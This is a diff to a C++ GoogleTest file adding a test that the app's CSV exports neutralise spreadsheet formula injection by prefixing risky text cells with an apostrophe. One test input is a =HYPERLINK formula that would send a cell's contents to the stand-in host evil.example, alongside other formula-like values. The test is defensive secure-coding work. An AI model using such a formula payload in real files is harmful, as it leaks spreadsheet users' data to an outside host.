@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 
+#include <map>
 #include <string>
 #include <vector>
 
@@ -64,6 +65,56 @@ TEST(ListCsv, CellsAreQuotedOnlyWhenNeeded) {
     };
     for (const auto& c : cases) EXPECT_EQ(list::csv_cell(c.in), c.out) << c.in;
     EXPECT_EQ(list::csv_line(std::vector<std::string>{"a", "b,c", ""}), "a,\"b,c\",");
+}
+
+// Texts that a spreadsheet would take for a formula are written with a leading apostrophe in every text column of
+// both CSVs; the number columns (a negative cost too) stay numbers.
+TEST(ListCsv, TextCellsThatLookLikeFormulasAreNeutralised) {
+    struct Case {
+        std::string name, cell;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A2,\"x\")", "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A2,\"\"x\"\")\""},
+        {"+1+2", "'+1+2"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tcmd", "'\tcmd"},
+        {"\rcmd", "\"'\rcmd\""},
+        {"Door =1", "Door =1"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        TakeoffData data;
+        data.categories = {category("c1", c.name, CategoryKind::Count)};
+        data.categories[0].unit_cost = -2.5;
+        data.page_scales = {feet_scale()};
+        Mark m = mark("m1", "c1");
+        m.status = MarkStatus::Confirmed;
+        m.note = c.name;
+        m.meta.layer = c.name;
+        m.fields = std::map<std::string, std::string>{{"f1", c.name}};
+        data.marks = {m};
+        Measurement len = length("l1", std::nullopt);
+        len.label = c.name;
+        data.measurements = {len};
+        data.custom_fields = {FieldDef{"f1", c.name}};
+        const Document doc = document(data);
+        const std::string rows = list::rows_csv(doc.data, list::rows(doc));
+        EXPECT_EQ(rows,
+                  "Page,Type,Subject,#,Label,Quantity,Value,Unit,Extra,Author,Date,Status,Layer,Source,Note," + c.cell +
+                      "\n"
+                      "1,Count," + c.cell + ",1,,1 ea,1,ea,,,,Confirmed," + c.cell + ",User," + c.cell + "," + c.cell +
+                      "\n"
+                      "1,Length,Length,1," + c.cell + ",32.00 ft,32,ft,,,,,,User,,\n");
+        EXPECT_EQ(list::summary_csv(list::summary(doc)),
+                  "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n" + c.cell +
+                      ",Count,1,1,ea,,-2.50,-2.50,\n"
+                      "Ungrouped,Length,1,32,ft,,,,\n");
+    }
+    EXPECT_EQ(list::csv_text("-"), "'-");
+    EXPECT_EQ(list::csv_text("12"), "12");
 }
 
 TEST(ListCsv, NumbersInShortestDecimalFormWithoutExponent) {
